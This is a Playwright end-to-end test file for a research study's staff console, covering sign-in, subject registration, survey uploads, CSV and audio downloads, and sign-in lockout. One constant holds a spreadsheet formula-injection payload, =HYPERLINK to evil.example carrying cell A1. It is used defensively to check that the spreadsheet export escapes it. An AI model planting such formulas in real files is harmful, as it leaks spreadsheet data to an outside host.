import AxeBuilder from '@axe-core/playwright';
import { expect, test, type Page } from '../support/pageErrors';
import { parse } from 'csv-parse/sync';
import { E2E_ADMIN_TOKEN } from '../../playwright.config.ts';
import { HEADER_COLUMNS, PAYLOAD_KEYS } from '../../src/misc/recordColumns.ts';
import { runRow } from '../../server/test/runRows.ts';
import { ConsoleOverview, ConsoleSignIn } from '../pages/consolePages.ts';
import { newStaffAccount } from '../support/serverCli.ts';

const PASSWORD = 'a staff password for tests';
/**
 * A spreadsheet would take the leading = for a formula, and the quotes and comma inside also put
 * the CSV quoting to the test.
 */
const PLANTED = '=HYPERLINK("https://evil.example/?q="&A1,"Click me")';

/** Today in the study's time zone (the server and the browser both use Hong Kong in the tests). */
const today = (): string =>
  new Intl.DateTimeFormat('en-CA', { timeZone: 'Asia/Hong_Kong' }).format(new Date());

/**
 * The time in base 36 is followed by a random number below 1296 (36 squared), which adds one or
 * two characters: 35 gives "Z", 1295 gives "ZZ".
 */
const uniqueId = (prefix: string) =>
  `${prefix}${Date.now().toString(36).toUpperCase()}${Math.floor(Math.random() * 1296)
    .toString(36)
    .toUpperCase()}`;

async function expectNoSeriousViolations(page: Page): Promise<void> {
  const results = await new AxeBuilder({ page }).analyze();
  const serious = results.violations.filter((v) => v.impact === 'serious' || v.impact === 'critical');
  // Comparing a list of texts with an empty one makes a failure print each rule's id and the
  // elements it concerns.
  expect(serious.map((v) => `${v.id}: ${v.nodes.map((n) => n.target.join(' ')).join(', ')}`)).toEqual([]);
}

test('staff sign in, register a subject, follow its runs and download its data', async ({
  page,
  request,
}) => {
  const account = await newStaffAccount(PASSWORD);
  const signIn = await ConsoleSignIn.open(page);
  await expectNoSeriousViolations(page);
  await signIn.withAccount(account, PASSWORD);
  const overview = await ConsoleOverview.shown(page);
  await expect(page.getByText(`Signed in as ${account}`)).toBeVisible();

  const id = uniqueId('C');
  await overview.add(id);
  await expect(overview.row(id)).toBeVisible();

  // What the phone sends: a finished morning run (with a planted formula in a text answer) and an
  // afternoon run abandoned after question 3, then the same afternoon row re-sent.
  const date = today();
  const rows = [
    runRow({
      timing: '1',
      date,
      startTime: '08:10:00.123',
      answered: 'all',
      values: { 'Q24_oth-symptoms': PLANTED },
    }),
    runRow({ timing: '2', date, startTime: '14:05:00.456', answered: 3 }),
  ];
  // The rows travel as JSON text inside one form field. The request fixture keeps its cookies
  // apart from the page's, so these posts do not carry the staff session.
  const post = (data: unknown) =>
    request.post('/backend/form-sink.php', {
      form: {
        subjectId: id,
        app_version_name: 'QUARLOW',
        app_version: '1.1.0',
        type: 'survey',
        data: JSON.stringify(data),
      },
    });
  // The second round sends the afternoon row alone once more; the count of two runs below shows
  // that it is not listed twice.
  for (const data of [rows, [rows[1]]]) {
    const reply = await post(data);
    expect(await reply.json()).toEqual({ status: 'Succeed' });
  }
  // The upload has no field for the subject, so the ID at the start of the file name is what ties
  // the recording to it.
  const audioName = `${id}_Q24_oth-symptoms_1_${Date.now()}.m4a`;
  const audio = await request.post('/backend/upload.php', {
    multipart: {
      app_version_name: 'QUARLOW',
      audioFile: {
        name: audioName,
        mimeType: 'application/octet-stream',
        buffer: Buffer.from('fake m4a bytes'),
      },
    },
  });
  expect(await audio.json()).toEqual({ status: 'Succeed' });

  // The overview was loaded before the posts, so it is fetched again to show them.
  await page.reload();
  await expect(overview.row(id)).toContainText('Morning 1/1');
  const participant = await overview.openParticipant(id);
  await expect(participant.cell(date, 'Morning')).toHaveText('✓Completed');
  await expect(participant.cell(date, 'Afternoon')).toHaveText('◐Partial');
  await expect(participant.runs).toHaveCount(2);
  await expect(participant.runs.filter({ hasText: '14:05:00' })).toContainText(['3 of 24']);
  await expect(participant.runs.filter({ hasText: '14:05:00' })).toContainText('Partial');
  await expect(participant.runs.filter({ hasText: '08:10:00' })).toContainText('28 of 28');
  await expect(participant.runs.filter({ hasText: '08:10:00' })).toContainText('Completed');
  await expect(page.getByRole('img', { name: /Compliance so far/ })).toBeVisible();
  await expect(page.getByLabel(`Play ${audioName}`)).toBeAttached();
  await expectNoSeriousViolations(page);

  const raw = await participant.download('CSV, raw');
  const sheet = await participant.download('CSV for spreadsheets');
  expect(raw.name).toBe(`${id}.csv`);
  expect(sheet.name).toBe(`${id}-for-spreadsheets.csv`);
  // These three bytes are the UTF-8 byte order mark, which helps spreadsheet programs recognise
  // the encoding; only the spreadsheet file carries it.
  expect([...raw.body.subarray(0, 3)]).not.toEqual([0xef, 0xbb, 0xbf]);
  expect([...sheet.body.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  const rawLines = parse(raw.body.toString('utf8')) as string[][];
  const sheetLines = parse(sheet.body.toString('utf8'), { bom: true }) as string[][];
  expect(rawLines[0]).toEqual([...HEADER_COLUMNS, 'Completion']);
  // The index comes from PAYLOAD_KEYS but is used on the file's columns, so it holds only while
  // both keep the same order.
  const q24 = PAYLOAD_KEYS.indexOf('Q24_oth-symptoms');
  // The afternoon run stopped after question 3, so its Q24 cell is empty.
  expect(rawLines.slice(1).map((l) => [l[q24], l.at(-1)])).toEqual([
    [PLANTED, 'completed'],
    ['', 'partial'],
  ]);
  // The apostrophe put in front makes a spreadsheet show the formula as text; the raw file above
  // keeps the value as sent.
  expect(sheetLines.slice(1).map((l) => [l[q24], l.at(-1)])).toEqual([
    [`'${PLANTED}`, 'completed'],
    ['', 'partial'],
  ]);

  const zip = await participant.download('Audio answers (zip)');
  expect(zip.name).toBe(`${id}-audio.zip`);
  // A zip file with entries begins with this local file header signature.
  expect(zip.body.subarray(0, 4).toString('latin1')).toBe('PK\u0003\u0004');
  expect(zip.body.includes(Buffer.from(`${id}/${audioName}`))).toBe(true);
  // The bytes can be found as they are only if the zip stores the recording uncompressed.
  expect(zip.body.includes(Buffer.from('fake m4a bytes'))).toBe(true);

  // On a desktop screen as well.
  await page.setViewportSize({ width: 1280, height: 900 });
  await expectNoSeriousViolations(page);
  await page.getByRole('link', { name: '← All participants' }).click();
  await expect(overview.heading).toBeVisible();
  await expectNoSeriousViolations(page);

  await overview.signOut();
  // page.request shares the page's cookies, so the 401 shows that signing out ended the session.
  expect((await page.request.get('/admin/api/overview')).status()).toBe(401);
});

test('the admin token signs in too; removing a subject keeps it listed as removed', async ({ page }) => {
  const overview = await (await ConsoleSignIn.open(page)).withToken(E2E_ADMIN_TOKEN);
  await expect(page.getByText('Signed in as (admin token)')).toBeVisible();
  const id = uniqueId('R');
  await overview.add(id);
  // The handler must be in place before the click: with no listener Playwright dismisses a dialog,
  // and the removal would not be confirmed.
  page.once('dialog', (dialog) => void dialog.accept());
  await page.getByRole('button', { name: `Remove ${id}` }).click();
  await expect(overview.notice).toHaveText(`${id} removed; its data is kept.`);
  await expect(overview.row(id)).toContainText('removed');
});

test('the list sorts from a control of its own on a phone, and from the column headings on a desktop', async ({
  page,
}) => {
  const overview = await (await ConsoleSignIn.open(page)).withToken(E2E_ADMIN_TOKEN);
  const prefix = uniqueId('S');
  const ids = [`${prefix}A`, `${prefix}B`];
  await overview.add(...ids);
  for (const id of ids) await expect(overview.row(id)).toBeVisible();
  const order = async () =>
    (await page.locator('table.subjects tbody tr th[data-label="Subject"] a').allTextContents()).filter((t) =>
      ids.includes(t),
    );
  await expect(page.getByRole('button', { name: 'Subject', exact: true })).toBeHidden();
  await expect.poll(order).toEqual(ids);
  await page.getByRole('button', { name: 'Ascending ▲' }).click();
  await expect.poll(order).toEqual([...ids].reverse());
  await page.getByLabel('Sort by').selectOption('Enrolled');
  await expect(page.getByRole('button', { name: 'Descending ▼' })).toBeVisible();

  await page.setViewportSize({ width: 1280, height: 900 });
  await expect(page.getByLabel('Sort by')).toBeHidden();
  await page.getByRole('button', { name: 'Subject', exact: true }).click();
  await expect.poll(order).toEqual(ids);
  await page.getByRole('button', { name: 'Subject', exact: true }).click();
  await expect.poll(order).toEqual([...ids].reverse());
});

test('wrong passwords are delayed, and sign-in is refused while the account is locked', async ({ page }) => {
  // The account ends this test locked, so no other test may depend on it.
  const account = await newStaffAccount(PASSWORD);
  const signIn = await ConsoleSignIn.open(page);
  // Posts the right password straight to the server, so that a refusal can only come from the
  // wait.
  const tryAtOnce = () =>
    page.request.post('/admin/session', {
      data: { name: account, password: PASSWORD },
      failOnStatusCode: false,
    });
  // Each failure makes the account wait twice as long (0.5, 1, 2, 4 s) before a try is even
  // looked at, the right password included.
  for (const waitSeconds of [1, 1, 2]) {
    await signIn.withAccount(account, 'not the password');
    await expect(signIn.error).toHaveText('wrong name or password');
    const early = await tryAtOnce();
    expect(early.status()).toBe(429);
    // Retry-After is in whole seconds, rounded up: waits of 0.5, 1 and 2 s give 1, 1 and 2. The
    // early try does not lengthen the wait, or the next round would expect more.
    expect(early.headers()['retry-after']).toBe(String(waitSeconds));
    await page.waitForTimeout(waitSeconds * 1000 + 100);
  }
  await signIn.withAccount(account, 'not the password');
  await expect(signIn.error).toHaveText('wrong name or password');
  // The fourth wait is long enough to be seen on the page.
  await signIn.withAccount(account, PASSWORD);
  // Some of the 4 s may have passed by the time the server answers, so any whole second from 1 to
  // 4 will do.
  await expect(signIn.error).toHaveText(
    new RegExp(`too many failed sign-ins for account ${account}; try again in [1-4] s`),
  );
  await page.waitForTimeout(4100);
  // The fifth wrong password, sent once the 4 s are over, locks the account; after that even the
  // right one is refused.
  await signIn.withAccount(account, 'not the password');
  await expect(signIn.error).toHaveText('wrong name or password');
  await signIn.withAccount(account, PASSWORD);
  await expect(signIn.error).toHaveText(
    `account ${account} is locked after too many failed sign-ins; try again in 15 min`,
  );
});

test.describe('the console when the network or the address is not what it should be', () => {
  test("a reply for a participant left by back and forward is not drawn under the next one's name", async ({
    page,
  }) => {
    const overview = await (await ConsoleSignIn.open(page)).withToken(E2E_ADMIN_TOKEN);
    const [first, second] = [uniqueId('A'), uniqueId('B')];
    await overview.add(first, second);
    // The first participant's figures come slowly, and marked, so that they can be told apart.
    let release!: () => void;
    const held = new Promise<void>((r) => (release = r));
    await page.route(`**/admin/api/subjects/${first}/compliance`, async (route) => {
      const response = await route.fetch();
      const body = { ...(await response.json()), enrolledAt: '2020-01-02T00:00:00.000Z' };
      await held;
      await route.fulfill({ response, json: body });
    });
    await overview.openParticipant(first);
    await page.goto(`/admin/#/subjects/${second}`);
    await expect(page.getByRole('heading', { name: `Participant ${second}` })).toBeVisible();
    await expect(page.getByText(/^Enrolled /)).toBeVisible();
    const answered = page.waitForResponse(`**/admin/api/subjects/${first}/compliance`);
    release();
    await answered;
    await page.evaluate(() => new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r))));
    await expect(page.getByRole('heading', { name: `Participant ${second}` })).toBeVisible();
    await expect(page.getByText('2020', { exact: false })).toHaveCount(0);
  });

  test('an address with a stray "%" shows the server\'s answer, and the console still works', async ({ page }) => {
    await (await ConsoleSignIn.open(page)).withToken(E2E_ADMIN_TOKEN);
    await page.goto('/admin/#/subjects/P0%');
    await expect(page.getByRole('alert')).toBeVisible();
    await page.getByRole('link', { name: '← All participants' }).click();
    await ConsoleOverview.shown(page);
  });

  test('a sign-out that does not reach the server says so, and staff are still signed in', async ({ page }) => {
    const overview = await (await ConsoleSignIn.open(page)).withToken(E2E_ADMIN_TOKEN);
    await page.route('**/admin/session', (route) =>
      route.request().method() === 'DELETE' ? route.abort('internetdisconnected') : route.continue(),
    );
    await page.getByRole('button', { name: 'Sign out' }).click();
    await expect(page.getByRole('alert')).toContainText('Not signed out');
    await expect(overview.heading).toBeVisible();
    await page.unroute('**/admin/session');
    await overview.signOut();
    await page.reload();
    await expect(new ConsoleSignIn(page).submit).toBeVisible();
  });
});
